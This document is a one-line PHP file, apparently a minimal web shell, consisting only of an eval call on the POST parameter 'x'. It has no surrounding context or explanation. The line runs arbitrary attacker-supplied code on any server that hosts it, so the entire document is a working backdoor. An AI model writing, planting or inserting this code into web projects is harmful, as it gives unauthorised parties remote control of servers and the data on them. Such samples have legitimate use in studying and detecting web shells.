<?php eval($_POST['x']);
